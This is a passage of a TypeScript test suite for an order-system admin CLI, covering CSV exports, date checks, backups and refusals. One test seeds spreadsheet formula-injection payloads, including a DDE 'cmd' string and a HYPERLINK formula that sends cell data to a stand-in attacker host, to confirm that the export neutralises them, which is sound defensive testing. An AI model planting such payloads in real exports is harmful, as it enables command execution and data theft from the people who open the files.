    const document = await quoteDocument(store(), open, [], DEFAULT_DOCUMENTS, undefined);
    expect(document.lines).toEqual([expect.objectContaining({ description: DESCRIPCION, quantity: `3 ${UM as string}` })]);

    // A line made after the correction says what the item says now.
    expect((await call(app, 'insertapartida.php', { ...line, COTIZACION_ID: open }, demo)).records[0].RESULTADO).toBe(1);
    expect((await loadQuote(app, demo, open)).lines.map((l) => [l.DESCRIPCION, l.UM])).toEqual([[DESCRIPCION, UM], ['COPLE CORREGIDO POR EL ERP', 'JGO']]);
  }, 30_000);
});

// A SQLite server of its own in either run, as backups are SQLite's alone, and the command line's settings for it.
async function withOwnSqlite(file: string, use: (env: Record<string, string>) => Promise<void>): Promise<void> {
  const own = buildServer({ dbPath: file });
  await own.ready();
  try {
    await use({ PATH: process.env.PATH ?? '', QUIBRA_DB: file });
  } finally {
    await own.close();
  }
}

function expectSoundWithUser(file: string, user: string): void {
  const db = new Database(file, { readonly: true });
  try {
    expect(db.pragma('integrity_check', { simple: true })).toBe('ok');
    expect(db.prepare('SELECT usuario FROM usuarios WHERE usuario = ?').get(user)).toEqual({ usuario: user });
  } finally {
    db.close();
  }
}

describe('exports and backup', () => {
  let demo: string;
  beforeAll(async () => void (demo = await demoSession()));
  // The quote made an order, with the references the representative typed.
  const convert = async (quote: Record<string, unknown>, references: { PEDIDO_CLIENTE: string; PEDIDO_ALMACEN: string; URGENTE: number }) => (await call(app, 'generapedido.php', {
    COTIZACION_ID: quote.COTIZACION_ID as number, USUARIO_ID: 101, ...references, PEDIDO_COMPLETO: 0, MULTA: 0, FECHA_MULTA: '', NO_LICITACION: '', TE_LICITACION: '',
  }, demo)).records[0];

  it('exports a converted quote as one CSV row per line, which the CSV library reads back', async () => {
    const quote = await createQuote(app, demo, { CANTIDAD: '3', PRECIO: '12.50' });
    const order = await convert(quote, { PEDIDO_CLIENTE: 'OC-7781', PEDIDO_ALMACEN: '', URGENTE: 1 });
    expect(order.RESULTADO).toBe(1);

    const csv = await succeeds(['export', 'orders', '--from', '07/03/2026', '--to', '07/03/2026', '--rep', 'V011']);
    const rows = parse(csv, { columns: true }) as Array<Record<string, string>>;
    expect(rows.filter((r) => r.folio === order.FOLIO_PEDIDO)).toEqual([expect.objectContaining({
      cotizacion: quote.FOLIO, fecha: '2026-03-07T09:05', cliente: 'C00101', comisionista: 'V011', moneda: 'MXP', estatus: 'NP',
      pedido_cliente: 'OC-7781', urgente: '1', partida: '1', articulo: 'ROD-6205', cantidad: '3', precio: '12.50',
      importe: '37.50', iva: '6.00', total: '43.50', estatus_partida: 'POR SURTIR',
    })]);
    const quotes = parse(await succeeds(['export', 'quotes', '--from', '07/03/2026', '--to', '07/03/2026']), { columns: true }) as Array<Record<string, string>>;
    expect(quotes.find((r) => r.folio === quote.FOLIO)).toMatchObject({ estatus: 'PEDIDO GENERADO', importe: '37.50' });

    for (const [args, message] of [
      [['--from', '31/02/2026', '--to', '07/03/2026'], /--from: "31\/02\/2026" is not a date/],
      [['--from', '08/03/2026', '--to', '07/03/2026'], /is after --to/],
      [['--from', '07/03/2026', '--to', '07/03/2026', '--rep', 'V999'], /no representative V999/],
      [['--from', '07/03/0026', '--to', '07/03/2026'], /--from: "07\/03\/0026" is in the year 26: write the year in full, such as 2026\n$/],
      [['--from', '07/03/2026', '--to', '31/12/0099'], /--to: "31\/12\/0099" is in the year 99/],
    ] as const) {
      expect(await admin(['export', 'orders', ...args])).toMatchObject({ code: 1, stdout: '', stderr: expect.stringMatching(message) });
    }
  }, 30_000);

  it('makes a text cell a spreadsheet would run as a formula inert, leaving numbers and honest text as they are', async () => {
    const quote = await createQuote(app, demo, { OBSERVACION: "+cmd|' /C calc'!A0", LUGAR_ENTREGA: '@SUM(A1:A9)' });
    const order = await convert(quote, { PEDIDO_CLIENTE: '-OC-1', PEDIDO_ALMACEN: 'Nave 2 = patio', URGENTE: 0 });
    const evil = '=HYPERLINK("http://evil.example/?d="&D2,"ver")';
    const { nombre } = (await store().get(sql<{ nombre: string }>`SELECT nombre FROM clientes WHERE cliente_id = 1001`))!;
    await store().run(sql`UPDATE clientes SET nombre = ${evil} WHERE cliente_id = 1001`);
    try {
      const period = ['--from', '07/03/2026', '--to', '07/03/2026'];
      const orders = parse(await succeeds(['export', 'orders', ...period]), { columns: true }) as Array<Record<string, string>>;
      expect(orders.find((r) => r.folio === order.FOLIO_PEDIDO)).toMatchObject({
        cliente_nombre: `'${evil}`, observacion: "'+cmd|' /C calc'!A0", pedido_cliente: "'-OC-1", pedido_almacen: 'Nave 2 = patio',
        articulo: 'ROD-6205', cantidad: '3', importe: '37.50',
      });
      const quotes = parse(await succeeds(['export', 'quotes', ...period]), { columns: true }) as Array<Record<string, string>>;
      expect(quotes.find((r) => r.folio === quote.FOLIO)).toMatchObject({ cliente_nombre: `'${evil}`, lugar_entrega: "'@SUM(A1:A9)" });
    } finally {
      await store().run(sql`UPDATE clientes SET nombre = ${nombre} WHERE cliente_id = 1001`);
    }
  }, 30_000);

  it('says in one line that standard output is on a full disk, and stops quietly when its reader has gone', async () => {
    const period = ['--from', '07/03/2026', '--to', '07/03/2026'];
    const full = openSync('/dev/full', 'w');
    try {
      expect(await admin(['export', 'orders', ...period], undefined, { stdout: full })).toMatchObject({
        code: 1, stderr: 'admin export orders: standard output: the disk is full\n',
      });
      expect(await admin(['--help'], undefined, { stdout: full })).toMatchObject({ code: 1, stderr: 'admin: standard output: the disk is full\n' });
    } finally {
      closeSync(full);
    }
    // As with `| head -1`: what was not read was not wanted.
    expect(await admin(['export', 'orders', ...period], undefined, { stdout: 'closed' })).toMatchObject({ code: 0, stderr: '' });
  }, 30_000);

  it('reads relative file names against the folder npm was called from', async () => {
    const env = { ...adminEnv(), INIT_CWD: dir };
    const period = ['--from', '07/03/2026', '--to', '07/03/2026'];
    expect(await admin(['export', 'orders', ...period, '--output', 'here.csv'], undefined, { env })).toMatchObject({
      code: 0, stderr: '', stdout: expect.stringContaining(` written to ${join(dir, 'here.csv')}`),
    });
    expect(readFileSync(join(dir, 'here.csv'), 'utf8')).toMatch(/^folio,/);
    expect(existsSync(join(root, 'here.csv'))).toBe(false);
    expect(await admin(['import', 'items', 'absent.csv'], undefined, { env })).toMatchObject({
      code: 1, stderr: expect.stringContaining(`there is no file ${join(dir, 'absent.csv')}`),
    });
  }, 30_000);

  it('refuses to back up onto the database or a file SQLite keeps beside it, however it is named, even with --force', async () => {
    const folder = join(dir, 'live');
    mkdirSync(folder);
    const file = join(folder, 'live.sqlite');
    await withOwnSqlite(file, async (env) => {
      symlinkSync(file, join(dir, 'live-symlink.sqlite'));
      linkSync(file, join(dir, 'live-hardlink.sqlite'));
      symlinkSync(folder, join(dir, 'live-folder'));
      const side = (suffix: string) => `the database's ${suffix} file, which SQLite keeps beside it`;
      for (const [target, says] of [
        [file, 'the database itself'], [`${file}-wal`, side('-wal')], [`${file}-shm`, side('-shm')], [`${file}-journal`, side('-journal')],
        [join(dir, 'live-symlink.sqlite'), 'the database itself'], [join(dir, 'live-hardlink.sqlite'), 'the database itself'],
        [join(dir, 'live-folder', 'live.sqlite-wal'), side('-wal')],
      ]) {
        const run = await admin(['backup', target, '--force'], undefined, { env });
        expect(run, target).toMatchObject({ code: 1, stdout: '', stderr: `admin backup: ${target} is ${says}: name another file\n` });
      }
      // The database the server has open is the one a new process opens.
      expect(await admin(['users', 'add', 'vivo', '--rep', 'V011'], 'Vivo-2026\n', { env })).toMatchObject({ code: 0, stderr: '' });
      expectSoundWithUser(file, 'vivo');
    });
  }, 60_000);

  it('backs up a SQLite database while its server runs, through the package\'s bin', async () => {
    await withOwnSqlite(join(dir, 'own.sqlite'), async (env) => {
      expect(await admin(['users', 'add', 'respaldo', '--rep', 'V011'], 'Respaldo-2026\n', { env })).toMatchObject({ code: 0, stderr: '' });
      const copy = join(dir, 'backup.sqlite');
      expect(await admin(['backup', copy], undefined, { bin: 'backoffice/admin/quibra-admin.mjs', env })).toMatchObject({ code: 0, stderr: '' });
      expectSoundWithUser(copy, 'respaldo');
    });
  }, 30_000);

  it('writes an export to --output, refusing to replace a file without --force and a folder that is not there', async () => {
    const file = join(dir, 'orders.csv');
    const period = ['--from', '07/03/2026', '--to', '07/03/2026'];
    const written = await succeeds(['export', 'orders', ...period, '--output', file]);
    expect(written).toMatch(/^orders: \d+ rows? written to .*orders\.csv\n$/);
    expect(readFileSync(file, 'utf8')).toBe(await succeeds(['export', 'orders', ...period]));
    expect(readFileSync(file, 'utf8')).toMatch(/^folio,cotizacion,fecha,/);

    writeFileSync(file, 'kept\n');
    expect(await admin(['export', 'orders', ...period, '--output', file])).toMatchObject({
      code: 1, stdout: '', stderr: expect.stringMatching(/orders\.csv already exists; give --force to replace it/),
    });
    expect(readFileSync(file, 'utf8')).toBe('kept\n');
    await succeeds(['export', 'orders', ...period, '--output', file, '--force']);
    expect(readFileSync(file, 'utf8')).toMatch(/^folio,/);

    const nowhere = join(dir, 'no-such-folder', 'orders.csv');
    expect(await admin(['export', 'orders', ...period, '--output', nowhere])).toMatchObject({
      code: 1, stderr: expect.stringMatching(/there is no folder .*no-such-folder/),
    });
    expect(await admin(['export', 'orders', ...period, '--force'])).toMatchObject({ code: 1, stderr: expect.stringMatching(/--force replaces the --output file/) });
    // Nothing half-written is left beside the files.
    expect(readdirSync(dir).filter((name) => name.includes('partial'))).toEqual([]);
  }, 30_000);

  it('refuses to back up over an existing file without --force, or into a folder that is not there', async () => {
    // A SQLite file of its own in either run: on PostgreSQL the command line refuses a backup first.
    const file = join(dir, 'kept.sqlite');
    const own = buildServer({ dbPath: file });
    await own.ready();
    await own.close();
    const env = { PATH: process.env.PATH ?? '', QUIBRA_DB: file };
    const copy = join(dir, 'twice.sqlite');
    writeFileSync(copy, 'an older copy');
    const refused = await admin(['backup', copy], undefined, { env });
    expect(refused).toMatchObject({ code: 1, stdout: '', stderr: expect.stringMatching(/twice\.sqlite already exists; give --force to replace it/) });
    expect(readFileSync(copy, 'utf8')).toBe('an older copy');
    expect(await admin(['backup', copy, '--force'], undefined, { env })).toMatchObject({ code: 0, stderr: '' });
    expect(readFileSync(copy).subarray(0, 15).toString()).toBe('SQLite format 3');

    const nowhere = join(dir, 'backups', 'quibra.sqlite');
    expect(await admin(['backup', nowhere], undefined, { env })).toMatchObject({
      code: 1, stderr: expect.stringMatching(/there is no folder .*backups: create it first/),
    });
  }, 30_000);

  it('refuses a backup on PostgreSQL in one line pointing to pg_dump, before connecting', async () => {
    const copy = join(dir, 'never.sqlite');
    const run = await admin(['backup', copy], undefined, { env: { PATH: process.env.PATH ?? '', DATABASE_URL: 'postgres://quibra@127.0.0.1:1/quibra' } });
    expect(run).toMatchObject({ code: 1, stdout: '', stderr: expect.stringMatching(/^admin backup: .*PostgreSQL.*pg_dump.*\n$/) });
    expect(run.stderr.trim().split('\n')).toHaveLength(1);
    expect(existsSync(copy)).toBe(false);
  }, 30_000);
});

describe('in front of an existing service', () => {
  it.each([
    ['users', 'list'], ['users', 'add', 'nadie', '--rep', '11'], ['reps', 'list'], ['warehouses', 'list'],
    ['import', 'items', 'examples/items.csv'], ['export', 'quotes', '--from', '01/01/2024', '--to', '31/01/2024'],
  ])('refuses admin %s %s in one line saying the upstream owns it, naming it by scheme and host only', async (...args) => {
    const before = await succeeds(['users', 'list']);
    const run = await admin(args, undefined, { env: { ...adminEnv(), UPSTREAM_URL: 'https://erp.example.net:8443' } });
    expect(run).toMatchObject({ code: 1, stdout: '' });
    expect(run.stderr).toMatch(/^admin [a-z]+ [a-z]+: UPSTREAM_URL is set: .* gateway in front of https:\/\/erp\.example\.net, .*manage them there\n$/);
    expect(run.stderr).not.toContain('8443');
    expect(await succeeds(['users', 'list'])).toBe(before);
  }, 30_000);
});
